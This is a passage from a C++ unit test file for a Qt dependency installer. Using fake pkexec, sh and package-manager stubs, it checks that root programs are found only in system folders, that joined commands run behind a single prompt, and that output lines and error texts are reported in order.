                                      kInstallerLogPrefix + QStringLiteral("Результат: exitCode=0, success=true")}));

    // A program the system folders do not have: no prompt at all.
    QFile::remove(callsDir() + QStringLiteral("/pkexec"));
    // This zypper lies on PATH and could be started, yet must not be taken. The host itself must
    // have none in the four folders named in the message.
    program(QStringLiteral("zypper"), QStringLiteral("exit 0"));
    lines.clear();
    const InstallResult missing = runCollecting(installer, DependencyInstaller::dependencyCommandsFor(PackageManager::zypper).value(0), &lines);
    EXPECT_EQ(missing, (InstallResult{false, QStringLiteral("программа zypper не найдена в /usr/sbin, /usr/bin, /sbin, /bin")}));
    EXPECT_TRUE(calls(QStringLiteral("pkexec")).isEmpty());
    EXPECT_TRUE(calls(QStringLiteral("zypper")).isEmpty());
    EXPECT_EQ(installer.resolveRootProgram(bin.filePath(QStringLiteral("apt"))), std::nullopt) << "a path outside the system folders";
    // A full path is accepted when it lies in one of the system folders, and comes back unchanged.
    EXPECT_EQ(installer.resolveRootProgram(QStringLiteral("/usr/bin/apt")), QStringLiteral("/usr/bin/apt"));
    lines.clear();
    // Refused before anything is started, so again there is no prompt.
    EXPECT_EQ(runCollecting(installer, InstallCommand(), &lines), (InstallResult{false, QStringLiteral("пустая команда")}));
    EXPECT_TRUE(calls(QStringLiteral("pkexec")).isEmpty());
}

TEST_F(DependencyInstallerTest, AJoinedRootCommandReachesShAsOneScriptBehindOnePrompt) {
    // The system folders of this test hold a fake sh that notes its arguments
    // and hands them to the real one, and fake managers that note theirs.
    QTemporaryDir system;
    // Stands in for the shell that pkexec starts. It has to pass the script on to the real one, or
    // the two managers would never be called.
    program(QStringLiteral("sh"), QStringLiteral("exec /bin/sh \"$@\""), system.path());
    program(QStringLiteral("apt"), QStringLiteral("exit 0"), system.path());
    program(QStringLiteral("zypper"), QStringLiteral("exit 0"), system.path());
    // Runs what it was given as the same user, so the whole chain from prompt to manager is
    // carried out without root.
    program(QStringLiteral("pkexec"), QStringLiteral("exec \"$@\""));
    // Replaces the folders searched for root programs, so sh is found in the test's own folder and
    // not in /usr/bin.
    DependencyInstaller installer(distro("ID=debian\n"), {.rootProgramFolders = {system.path()}});
    const InstallCommand both = *DependencyInstaller::joined({aptRow(), zypperRow()});
    // The managers are found on the script's PATH: the system folders.
    EnvGuard path;
    // The joined script names apt and zypper without a folder, and the shell looks them up on
    // PATH. The first folder has neither, so the ones in the second are found.
    path.set("PATH", bin.path() + u':' + system.path());
    QStringList lines;
    const InstallResult result = runCollecting(installer, both, &lines);
    EXPECT_TRUE(result.success) << result.output.value_or(QString()).toStdString();
    const QString script = DependencyInstaller::joinCommands({aptRow(), zypperRow()});
    // One call means one prompt for both managers. The script is a single argument after "-c";
    // split into words, the shell would take just the first as its script.
    EXPECT_EQ(calls(QStringLiteral("pkexec")), (QList<QStringList>{{system.filePath(QStringLiteral("sh")), QStringLiteral("-c"), script}}));
    EXPECT_EQ(calls(QStringLiteral("apt")), (QList<QStringList>{aptRow().arguments()}));
    // The parts are joined with "&&", so zypper's call also shows that apt's part ended with 0.
    EXPECT_EQ(calls(QStringLiteral("zypper")), (QList<QStringList>{zypperRow().arguments()}));
}

TEST_F(DependencyInstallerTest, OutputLinesArriveInOrderAndFailuresCarryTheirText) {
    // Each channel's next line waits until the callback saw the last one, so
    // the order on the callback's side is fixed.
    const QString go = data.filePath(QStringLiteral("go"));
    // brew needs no root, so it is started straight from PATH, without pkexec. The first line ends
    // in "\r\n" and must count as one line, and the lone "\r" after "three" must end a line too.
    // "four" and "last" have no line end at all and can be delivered only when the program
    // finishes.
    program(QStringLiteral("brew"),
            QStringLiteral("printf 'one\\r\\n'\nwhile [ ! -e '%1.1' ]; do /bin/sleep 0.01; done\n"
                           "printf 'два\\n' >&2\nwhile [ ! -e '%1.2' ]; do /bin/sleep 0.01; done\n"
                           "printf 'three\\rfour'\nwhile [ ! -e '%1.3' ]; do /bin/sleep 0.01; done\nprintf 'last' >&2\nexit 0")
                .arg(go));
    DependencyInstaller installer(distro("ID=debian\n"));
    QStringList lines;
    // Holds references to locals, which is fine because the run is awaited before they go out of
    // scope. Each file it writes lets the script go on to its next line; a line that never arrived
    // would leave the script waiting until the time limit.
    auto onLine = [&lines, &go](const QString& line) {
        lines << line;
        if (line == u"> one") writeFile(go + QStringLiteral(".1"), "");
        if (line == u"! два") writeFile(go + QStringLiteral(".2"), "");
        if (line == u"> three") writeFile(go + QStringLiteral(".3"), "");
    };
    // Text on the error channel alone doesn't make a run fail: with exit code 0 there is no output
    // text, although two "! " lines were reported.
    EXPECT_EQ(awaitFuture(installer.run(brewRow(), onLine), 20000), (InstallResult{true, std::nullopt}));
    // At the end the rest of standard output comes before the rest of the error channel, and the
    // exit line after both.
    EXPECT_EQ(lines, (QStringList{QStringLiteral("> one"), QStringLiteral("! два"), QStringLiteral("> three"),
                                  QStringLiteral("> four"), QStringLiteral("! last"), QStringLiteral("[exit=0]")}));

    struct Row {
        const char* name;
        const char* pkexec;  // null: no pkexec on PATH
        InstallResult result;
        QStringList lines;  // empty: only the start error
    };
    // A failed run carries its error channel's text, lines joined by a line break. When that
    // channel stayed silent the text is "exit code N", as in the second row, whose message went to
    // standard output. A program killed by a signal has no exit code of its own and counts as -1.
    const Row rows[] = {
        {"refused prompt", "echo 'Error executing command as another user: Not authorized' >&2\necho 'more' >&2\nexit 126",
         {false, QStringLiteral("Error executing command as another user: Not authorized\nmore")},
         {QStringLiteral("! Error executing command as another user: Not authorized"), QStringLiteral("! more"), QStringLiteral("[exit=126]")}},
        {"silent failure", "echo 'E: Unable to locate package'\nexit 100", {false, QStringLiteral("exit code 100")},
         {QStringLiteral("> E: Unable to locate package"), QStringLiteral("[exit=100]")}},
        {"killed by a signal", "kill -9 $$", {false, QStringLiteral("exit code -1")}, {QStringLiteral("[exit=-1]")}},
    };
    for (const Row& r : rows) {
        SCOPED_TRACE(r.name);
        program(QStringLiteral("pkexec"), QString::fromUtf8(r.pkexec));
        lines.clear();
        log.clear();
        EXPECT_EQ(runCollecting(installer, aptRow(), &lines), r.result);
        EXPECT_EQ(lines, r.lines);
        // Takes the code out of the last expected line: for "[exit=126]" mid(6) leaves "126]" and
        // chopped(1) leaves "126".
        EXPECT_TRUE(log.hasLine(kInstallerLogPrefix + QStringLiteral("Результат: exitCode=%1, success=false")
                                                          .arg(r.lines.last().mid(6).chopped(1))))
            << log.text().toStdString();
    }

    // Now the start itself fails, which is a different path from a program that ran and returned
    // an error.
    QFile::remove(bin.filePath(QStringLiteral("pkexec")));
    lines.clear();
    log.clear();
    const InstallResult noPrompt = runCollecting(installer, aptRow(), &lines);
    EXPECT_FALSE(noPrompt.success);
    // The output is read through the optional from here on, so it has to be present.
    ASSERT_TRUE(noPrompt.output);
    EXPECT_FALSE(noPrompt.output->isEmpty());
    // The error text comes from the system and is not fixed, so the callback's line is compared
    // with the result's own text. No "[exit=...]" line follows, because no process ever ended.
    EXPECT_EQ(lines, QStringList{QStringLiteral("! Ошибка запуска: ") + *noPrompt.output});
    EXPECT_TRUE(log.hasLine(QStringLiteral("[DependencyInstaller] ! Ошибка запуска: ") + *noPrompt.output));
    EXPECT_TRUE(log.has(kInstallerLogPrefix + QStringLiteral("Ошибка запуска: ") + *noPrompt.output + QStringLiteral(" | error: ")));
}

}  // namespace
